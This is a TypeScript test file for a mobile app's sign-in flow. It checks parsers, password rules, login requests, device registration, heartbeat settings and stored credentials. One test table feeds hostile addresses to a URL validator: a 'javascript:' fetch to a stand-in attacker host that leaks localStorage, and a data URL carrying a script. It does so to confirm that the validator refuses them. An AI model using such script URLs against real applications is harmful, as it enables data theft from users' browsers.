/*
 * Checks the sign-in path against a local server started once for the whole run. Pure helpers
 * (record readers, password and form rules, device values) are fed tables of input and expected
 * output. The service calls go out to the server, and the tests then read the recorded request or
 * script the next reply by path. Server and plain preferences are shared state, put back before
 * each test, while static values such as the device serial and the plain HTTP switch are handled
 * by the tests that change them.
 */
import { afterAll, beforeAll, beforeEach, describe, expect, test } from 'vitest';
import { startRegion, type Region } from './support/region';
import { raw } from '../../devserver/server';
import { encipherPassword } from '../../devserver/keys';
import { Constants } from '../../src/common/constants';
import { Encipher } from '../../src/bridge/encipher';
import { securePrefs, prefs } from '../../src/bridge/preferences';
import { deviceValues } from '../../src/bridge/device';
import { Manager } from '../../src/service/manager';
import { currentExpeditionSite } from '../../src/service/address_check';
import { getConfiguration, login, uploadMobilePhone, getExpeditionAddress } from '../../src/service/user_service';
import { loginResultFromJson, userFromJson, userToJson } from '../../src/model/user';
import { SystemConfigurationEntity } from '../../src/model/system_configuration_entity';
import { configurationEntityFromJson } from '../../src/model/configuration_entity';
import { isWeakPassword, supportLines, validateLoginForm } from '../../src/page/Login/rules';
import { saveFormFieldValues } from '../../src/page/Login/sign_in_effect';
import { heartBeatingConfig } from '../../src/page/HomeTab/effect';
import { AndroidPermissions, storagePermissionApplies } from '../../src/bridge/permission';
import { failure } from './support/failure';

let region: Region;
beforeAll(async () => {
  region = await startRegion();
});
afterAll(() => region.close());
beforeEach(async () => {
  // Several tests take the first request recorded for a path, and scripted replies replace the
  // server's own, so a test has to start without leftovers from the one before.
  region.server.reset();
  await region.prefs.clear();
});

describe('records of the sign-in', () => {
  // Each row carries its own check, since the rows look at different fields. The last row has no
  // pkId at all and must still be read.
  test.each([
    ['IDP absent is false', { pkId: 1, deptId: 2 }, (u: ReturnType<typeof userFromJson>) => expect(u.IDP).toBe(false)],
    ['IDP true is kept', { pkId: 1, IDP: true }, (u: ReturnType<typeof userFromJson>) => expect(u.IDP).toBe(true)],
    ['uname and uids are the name and the account', { uname: '张三', uids: 'zs' }, (u: ReturnType<typeof userFromJson>) => expect([u.name, u.username]).toEqual(['张三', 'zs'])],
  ])('%s', (_name, json, check) => check(userFromJson(json)));

  // Each row holds one value of the wrong type. Nothing is coerced: '12' is not taken as 12, nor
  // 1.5 cut to 1.
  test.each([
    ['a pkId sent as text', { code: 0, data: { pkId: '12' } }],
    ['a deptId sent as a real', { code: 0, data: { deptId: 1.5 } }],
    ['a text code', { code: '0', data: null }],
    ['IDP as text', { code: 0, data: { IDP: 'true' } }],
    ['data that is no object', { code: 0, data: 'x' }],
  ])('the strict sign-in reader refuses %s', (_name, json) => {
    expect(() => loginResultFromJson(json)).toThrow(TypeError);
  });

  test('the user is written with its thirteen keys in order and reads back the same', () => {
    const u = userFromJson({ pkId: 1001, uname: 'n', deptId: 2001, sessionid: 's' });
    const w = userToJson(u);
    // Comparing the key arrays fixes the order as well as the names, so moving a key in the writer
    // fails here even though the object would hold the same data.
    expect(Object.keys(w)).toEqual(['pkId', 'uname', 'uids', 'birthday', 'phone', 'mobilePhone', 'sex', 'jgmc', 'nickName', 'phonenumber', 'deptId', 'sessionid', 'IDP']);
    // Only four values were given, so this also proves that the defaults filled in for the rest
    // survive a write and a second read.
    expect(userFromJson(w)).toEqual(u);
  });

  test.each([
    [{ update: false }, { update: false, downUrl: null, requireUpgrade: null }],
    [
      { update: true, requireUpgrade: 1, downUrl: 7 },
      { update: true, requireUpgrade: '1', downUrl: '7' },
    ],
  ])('version configuration %j', (data, expected) => {
    // Unlike the strict sign-in reader, this one turns numbers into text (1 becomes '1', 7 becomes
    // '7') and absent fields into null. Fields not listed in the row are not compared.
    expect(SystemConfigurationEntity.read({ code: 0, data }).data).toMatchObject(expected);
  });

  test('a stored organisation configuration with success as text cannot be read', () => {
    expect(() => configurationEntityFromJson({ success: 'true', data: {} })).toThrow();
    // The same reader is strict about success yet lenient about the contact number, which may
    // arrive as a number and comes out as text.
    expect(configurationEntityFromJson({ success: true, data: { contactNumber: 12345 } }).data?.contactNumber).toBe('12345');
  });
});

describe('rules of the sign-in screen', () => {
  // The rows fit a rule of at least eight characters from at least three of the kinds upper case,
  // lower case, digit and symbol. 'Abc12!x' has all four kinds but only seven characters, so it is
  // weak; 'abcdef_1' has eight characters and three kinds, so it passes.
  test.each([
    ['Abcdefg1', false],
    ['abcdefg1', true],
    ['Abc1!', true],
    ['Abc12!x', true],
    ['abcdefg_', true],
    ['abcdef_1', false],
    ['ABCDEFGH', true],
    ['Demo@2026', false],
  ])('password %j weak: %s', (pw, weak) => expect(isWeakPassword(pw)).toBe(weak));

  // Blanks alone count as empty, and all failing fields are reported together. The length limit is
  // six: '12345' is refused, while '123456' passes here although it would count as weak.
  test.each([
    ['', 'demo', 'Demo@2026', { group: '单位编码不能为空' }],
    ['  ', ' ', '12345', { group: '单位编码不能为空', username: '账号不能为空', password: '密码长度不能小于6位' }],
    ['DEMO', 'demo', '123456', {}],
  ])('form %j %j %j', (g, u, p, errors) => expect(validateLoginForm(g, u, p)).toEqual(errors));

  // A missing number falls back to the default line, but an empty one hides the line altogether,
  // so null and '' must not be merged.
  test.each([
    ['nothing stored', null, '客服热线：400-800-0000'],
    ['no contact number', { contactNumber: null }, '客服热线：400-800-0000'],
    ['an empty contact number', { contactNumber: '' }, null],
    ['a contact number', { contactNumber: '0571-1' }, '客服热线：0571-1'],
  ])('support line with %s', (_n, config, line) => {
    expect(supportLines(config as never).contact).toBe(line);
  });
});

describe('calls of the sign-in', () => {
  test('the version check names its own capitalised platform', async () => {
    await getConfiguration('BK-ADMIN', '8.3.1', 'DEMO', 'TNT-DEMO');
    const [r] = region.server.requestsTo('/mobile/user/config');
    // The query is compared as a list of pairs, so the order of the parameters is part of the
    // check.
    expect(r.query).toEqual([
      ['apkName', 'BK-ADMIN'],
      ['version', '8.3.1'],
      ['platform', 'iOS'],
      ['orgCode', 'DEMO'],
      ['tenant', 'TNT-DEMO'],
    ]);
  });

  test('the sign-in sends the enciphered password and the device serial and reads the user', async () => {
    Constants.setDeviceSn('sn-1');
    const pwd = await Encipher.encrypt('Demo@2026');
    // Client and server encipher separately and must arrive at the same text. That holds only
    // while the result depends on nothing but the input; a random part would break this equality.
    expect(pwd).toBe(encipherPassword('Demo@2026', 1000));
    const result = await login('DEMO', 'demo', pwd, 'TNT-DEMO', Constants.deviceSn, Constants.appId);
    expect(result.data).toMatchObject({ pkId: 1001, deptId: 2001, username: 'demo', IDP: false });
    const [r] = region.server.requestsTo('/mobile/user/login');
    expect(r.query).toEqual([
      ['orgcode', 'DEMO'],
      ['userid', 'demo'],
      ['pwd', pwd],
      ['tenant', 'TNT-DEMO'],
      ['appIdCode', 'sn-1'],
      ['appNo', 'BK-ADMIN'],
    ]);
  });

  // The reply is either a function giving the JSON answer or a raw response with its own status. A
  // refusal shows the server's message, a bad status the text made by the client.
  test.each([
    ['a refusal gives its message', () => ({ code: 1, message: '用户名或密码错误', data: null }), '用户名或密码错误'],
    ['a status 500 gives the client text', raw({ status: 500, body: '{}' }), 'Http status error [500]'],
  ])('%s', async (_n, reply, text) => {
    region.server.script('/mobile/user/login', reply as never);
    await expect(login('DEMO', 'demo', 'x', 'TNT-DEMO', null, 'BK-ADMIN')).rejects.toEqual(failure(text));
  });

  test('a user whose pkId is text fails with a format error, not a text', async () => {
    // Code 0 marks the answer as a success, so the failure comes from reading the data. The
    // TypeError has to pass through the call unchanged instead of being turned into a
    // RequestFailure.
    region.server.script('/mobile/user/login', () => ({ code: 0, message: 'ok', data: { pkId: '12' } }));
    await expect(login('DEMO', 'demo', 'x', 'TNT-DEMO', null, 'BK-ADMIN')).rejects.toBeInstanceOf(TypeError);
  });

  test('the device registration leaves absent values out of its form', async () => {
    // The null manufacturer is the value under test: twelve arguments go in and eleven fields come
    // out. The empty SIM card text is still sent, so only null drops a field.
    const v = deviceValues({ kind: 'android', androidId: 'aid', manufacturer: null, brand: 'Redmi', model: 'K40', sdkInt: 33 });
    await uploadMobilePhone('1001', '0', v.manufacturer, v.brand, v.model, v.serial, '', 'BK-ADMIN', 'Pellumar', '8.3.1', v.platform, v.systemVersion);
    const [r] = region.server.requestsTo('/mobile/user/uploadDataForAppMobInfo');
    expect(r.fields).toEqual([
      ['personPk', '1001'],
      ['personType', '0'],
      ['deviceBrand', 'Redmi'],
      ['deviceModel', 'K40'],
      ['appIdCode', 'aid'],
      ['appSimCard', ''],
      ['appNo', 'BK-ADMIN'],
      ['appName', 'Pellumar'],
      ['appVersion', '8.3.1'],
      ['appPlatform', 'Android'],
      ['deviceSystemVersion', '33'],
    ]);
  });

  test("the pre-trial address is the answer's path; an answer without data fails without a text", async () => {
    expect(await getExpeditionAddress()).toBe(`${region.server.origin}/cc`);
    region.server.script('/mobile/config/getSqdcUrl', () => ({ code: 0, message: 'ok' }));
    await expect(getExpeditionAddress()).rejects.toBeInstanceOf(Error);
  });

  // The flag is true for the script and data rows, so their refusal can't be put down to the ban
  // on plain HTTP. Only the third row turns it off, to make the scheme the reason.
  test.each([
    ['a script address', 'javascript:fetch("//evil.test/"+localStorage.length)', true],
    ['a data address', 'data:text/html,<script>1</script>', true],
    ['plain HTTP in a production build', 'http://pt.example.cn/cc', false],
    ['an address with credentials', 'https://u:p@pt.example.cn/cc', true],
  ])('a pre-trial address that is %s is refused and no site is remembered', async (_n, path, plainHttp) => {
    // A good address is fetched first so that a site is remembered. Without it, the null at the
    // end would hold even if a refusal left the old site in place.
    expect(await getExpeditionAddress()).toBe(`${region.server.origin}/cc`);
    expect(currentExpeditionSite()).toBe(`${region.server.origin}/cc`);
    const was = Manager.plainHttpAllowed;
    Manager.plainHttpAllowed = plainHttp;
    try {
      region.server.script('/mobile/config/getSqdcUrl', () => ({ code: 0, message: 'ok', data: { path } }));
      await expect(getExpeditionAddress()).rejects.toBeInstanceOf(Error);
      expect(currentExpeditionSite()).toBeNull();
    } finally {
      // The switch is static and shared, so it is put back even when an expectation throws;
      // otherwise later tests would run under this row's setting.
      Manager.plainHttpAllowed = was;
    }
  });
});

describe('device values, heartbeat settings and remembered values', () => {
  // The name is built from what is known: brand and model on Android ('Redmi K40'), the machine on
  // iOS, the operating system on the web when the model is null. On iOS the machine becomes the
  // model and the general model the brand.
  test.each([
    [
      { kind: 'android', androidId: 'aid', manufacturer: 'Xiaomi', brand: 'Redmi', model: 'K40', sdkInt: 33 },
      { serial: 'aid', manufacturer: 'Xiaomi', brand: 'Redmi', model: 'K40', platform: 'Android', systemVersion: '33', name: 'Redmi K40' },
    ],
    [
      { kind: 'ios', identifierForVendor: 'idfv', model: 'iPhone', systemVersion: '17.2', machine: 'iPhone14,2' },
      { serial: 'idfv', manufacturer: 'Apple', brand: 'iPhone', model: 'iPhone14,2', platform: 'iOS', systemVersion: '17.2', name: 'iPhone14,2' },
    ],
    [
      { kind: 'web', identifier: 'w1', manufacturer: 'Google Inc.', model: null, operatingSystem: 'linux', osVersion: 'x86_64' },
      { serial: 'w1', manufacturer: 'Google Inc.', brand: null, model: null, platform: 'Web', systemVersion: 'x86_64', name: 'linux' },
    ],
  ] as const)('device %j', (info, values) => expect(deviceValues(info as never)).toEqual(values));

  test('the heartbeat posts with the session cookie and the user key', () => {
    Constants.setDeviceSn('sn-9');
    // The base address ends in a slash, and the joined postUrl must still hold a single one. The
    // numeric pkId 1001 is sent as text.
    const c = heartBeatingConfig('https://r.example/cc/', userFromJson({ pkId: 1001, sessionid: 'abc' }));
    expect(c.asJson()).toEqual({
      postUrl: 'https://r.example/cc/mobile/onlineUsers/adddata',
      interval: 300,
      headers: { Cookie: 'SESSION=abc' },
      body: { peopleType: '0', peoplePk: '1001', deviceId: 'sn-9', appNo: 'BK-ADMIN' },
      notificationTitle: 'Pellumar核心服务',
      notificationContent: '服务正在后台运行中...',
    });
  });

  // After the box come the expected account, sign-in password, pre-trial password and "same" flag.
  // In the first row the typed 'Demo@2026 ' differs from the stored 'Demo@2026' by its blank, so
  // the flag is false; comparing after the new password was written would give true.
  test.each([
    ['box on: the passwords as typed, blanks included', true, 'demo', 'Demo@2026 ', 'Demo@2026 ', false],
    ['box off: the earlier account stays, no sign-in password does; the pre-trial one is written', false, 'old', null, 'Demo@2026 ', false],
    ['box on, the same password as the pre-trial one', true, 'demo', 'Demo@2026', 'Demo@2026', true],
  ])('remembered values, %s', async (_n, box, username, password, expedition, same) => {
    // Old values are seeded so that keeping, replacing and removing can be told apart; in an empty
    // store, a password that was never removed would go unnoticed.
    await prefs.setString(Constants.keyPrefsUsername, 'old');
    await securePrefs.set(Constants.keyPrefsPassword, 'old-pw');
    await prefs.setString(Constants.keyExpeditionUsername, 'demo');
    await securePrefs.set(Constants.keyExpeditionPassword, 'Demo@2026');
    await prefs.setString(Constants.keyPrefsAuthority, '{"code":0}');
    // In the box-off row the expected password is null, so the fallback supplies what the user
    // typed. Organisation and account are trimmed before storing, the password is not.
    await saveFormFieldValues({ orgcode: ' DEMO ', username: ' demo', password: password ?? 'Demo@2026 ', saveUsernamePassword: box });
    expect(await prefs.getString(Constants.keyPrefsOrgName)).toBe('DEMO');
    expect(await prefs.getString(Constants.keyPrefsUsername)).toBe(username);
    expect(await securePrefs.get(Constants.keyPrefsPassword)).toBe(password);
    expect(await securePrefs.get(Constants.keyExpeditionPassword)).toBe(expedition);
    expect(await prefs.getBool(Constants.keyExpeditionSame)).toBe(same);
    expect(await prefs.getString(Constants.keyPrefsAuthority)).toBe('');
    // Passwords never reach the plain store.
    expect([...region.prefs.map.values()].join()).not.toContain('Demo@2026');
  });
});

describe('storage permission', () => {
  /** The native permission service, counting what it was asked. */
  const native = (granted: boolean) => {
    const asked: string[] = [];
    return {
      asked,
      check: async () => (asked.push('check'), { granted }),
      // A request grants even when the check refuses, so a true result after native(false) shows
      // that the answer to the request was used.
      request: async () => (asked.push('request'), { granted: true }),
    };
  };

  // The limit lies between 29 and 30. An unknown level counts as one where the permission applies.
  test.each([
    [29, true],
    [30, false],
    [33, false],
    [null, true],
  ])('SDK level %j: the permission applies: %s', (sdk, applies) => expect(storagePermissionApplies(sdk)).toBe(applies));

  test.each([
    ['Android 10 asks once and takes the answer', 29, ['check', 'request']],
    ['Android 11 counts as granted without asking', 30, []],
    ['Android 13 counts as granted without asking', 33, []],
  ] as const)('%s', async (_n, sdk, asked) => {
    // The check would refuse here, so levels 30 and 33 can only give true by skipping the native
    // service, which the empty list confirms.
    const n = native(false);
    expect(await new AndroidPermissions(async () => sdk, n).requestStorage()).toBe(true);
    expect(n.asked).toEqual(asked);
  });

  test('an unreadable SDK level asks, so a refusal is told', async () => {
    const n = native(true);
    // A failing level lookup must not reject the call; it is treated like an unknown level, and
    // the native check then decides. Only a check is made, since asking for the state must not
    // open a request.
    const p = new AndroidPermissions(async () => {
      throw new Error('no device information');
    }, n);
    expect(await p.isStorageGranted()).toBe(true);
    expect(n.asked).toEqual(['check']);
  });
});
